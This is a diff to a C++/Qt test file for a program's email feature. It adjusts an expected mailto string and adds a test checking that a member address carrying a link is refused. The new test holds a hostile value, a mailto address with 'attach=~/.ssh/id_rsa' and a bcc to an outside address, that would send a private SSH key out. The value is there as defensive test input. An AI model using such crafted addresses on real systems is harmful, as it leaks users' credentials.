@@ -204,9 +204,26 @@ TEST_F(SendEmail, TheMailProgramGetsOneMessageForAllWithEachAddressOnce)
     leader.Tick("Display message prior to sending", false).Fill("Subject:", "Derby").Press("Send");
     leader.Answer("1 email message (2 recipients) has been placed in your outbox.");
     EXPECT_EQ(QString::fromUtf8(FileContent("mailer.sh.out")),
-              "--utf8|--subject|Derby|--body| |ann@a.test|ann@home.test|");
+              "mailto:ann@a.test,ann@home.test?subject=Derby&body=%20|");
     EXPECT_EQ(Preferences.mail.blindCopy, 1);
     leader.Press("Cancel");
+}
+
+TEST_F(SendEmail, AMemberAddressThatCarriesALinkStopsTheMessageBeforeTheMailProgramStarts)
+{
+    const QString script = PutFile("mailer.sh", "#!/bin/sh\necho \"$@\" >> \"$0.out\"\n");
+    QFile::setPermissions(script, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
+    StoreSetting("Devices/MailClient", script);
+    Preferences.mail.method = MailMethod::Mapi;
+    const QString hostile = "mailto:x@example.org?attach=~/.ssh/id_rsa&bcc=spy@ex.net";
+    const int ann = AddAdultWithAddress("Lee", "Ann", "ann@a.test");
+    const int cy = AddAdultWithAddress("Moss", "Cy", hostile);
+    leader.Open<CSendEmail>().Choose(AdultIndex.FormatName(ann) + "\tann@a.test").Press("To >>");
+    leader.Choose(AdultIndex.FormatName(cy) + "\t" + hostile).Press("CC >>");
+    leader.Tick("Display message prior to sending", false).Fill("Subject:", "Derby").Press("Send");
+    leader.Answer("\"" + hostile + "\" is not a plain email address.");
+    EXPECT_FALSE(QFile::exists(script + ".out"));
+    leader.Expect("Send Email").Press("Cancel");
 }
 
 TEST_F(SendEmail, OptionsRefuseABadPortAndALongDelay)
